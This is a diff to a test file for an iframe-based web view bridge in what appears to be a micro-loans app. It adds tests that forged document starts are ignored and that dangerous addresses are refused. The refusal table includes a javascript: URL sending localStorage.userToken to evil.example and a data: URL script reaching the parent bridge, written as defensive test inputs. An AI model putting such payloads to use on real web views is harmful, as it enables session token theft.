@@ -1,5 +1,6 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { documentStart, type ContainerMessage, type PageMessage } from './frame_protocol';
+import { FrameAddressError } from './frame_address';
 import { IframeWebView } from './iframe_web_view';
 import type { WebViewEvents } from './web_view_controller';
 
@@ -65,6 +66,7 @@ beforeEach(() => {
     settings: {
       userAgentSuffix: '/vorazud-android/1.0.0',
       bridgeOrigins: () => origins,
+      baseUrl: () => `${h5}/micro-loans/`,
       hideScrollBars: true,
       mediaPlaybackRequiresUserGesture: false,
       transparentBackground: true,
@@ -218,6 +220,20 @@ describe('the bridge of the iframe web view', () => {
     expect(third.received('welcome')).toHaveLength(1);
   });
 
+  it('keeps the document in charge after a navigation that brought none (a 204), whatever was posted meanwhile', async () => {
+    const real = startDocument();
+    real.send({ kind: 'navigating', url: `${h5}/no-content` });
+    // The answer was a 204: the document stays, and a page script posts a start of its own.
+    const forged = startDocument(h5, `${h5}/forged`);
+    real.send({ kind: 'navigating', url: `${h5}/next` });
+    real.send({ kind: 'leaving' });
+    const next = startDocument(h5, `${h5}/next`);
+    expect(forged.received()).toEqual([]);
+    expect(forged.port.close).toHaveBeenCalled();
+    expect(next.received('welcome')).toHaveLength(1);
+    await expect(view.getUrl()).resolves.toBe(`${h5}/next`);
+  });
+
   it('runs scripts only in the document they were meant for', async () => {
     const first = startDocument();
     const pending = view.evaluateJavascript('one()');
@@ -299,6 +315,28 @@ describe('loads of the iframe web view', () => {
     await flush();
     expect(fetch).not.toHaveBeenCalled();
     await expect(view.getOriginalUrl()).resolves.toBe(`${h5}/page`);
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.example/"+localStorage.userToken)'],
+    [' JavaScript:alert(1)'],
+    ['data:text/html,<script>parent.Capacitor</script>'],
+    ['blob:https://h5.example.com/1'],
+    ['about:blank'],
+    [''],
+    [' '],
+    ['NULL'],
+    [`${location.origin}/`],
+  ])('refuses to send the frame to %j, and stays as it was', async (url) => {
+    await expect(view.loadUrl(url)).rejects.toThrow(FrameAddressError);
+    expect(frameWindow.location.replace).not.toHaveBeenCalled();
+    expect(frameWindow.location.href).toBe('');
+    await expect(view.getOriginalUrl()).resolves.toBeUndefined();
+  });
+
+  it('resolves a relative address against the H5 site', async () => {
+    await view.loadUrl('credit/auth-list');
+    expect(frameWindow.location.replace).toHaveBeenCalledWith(`${h5}/micro-loans/credit/auth-list`);
   });
 
   it('fails every operation once disposed', async () => {
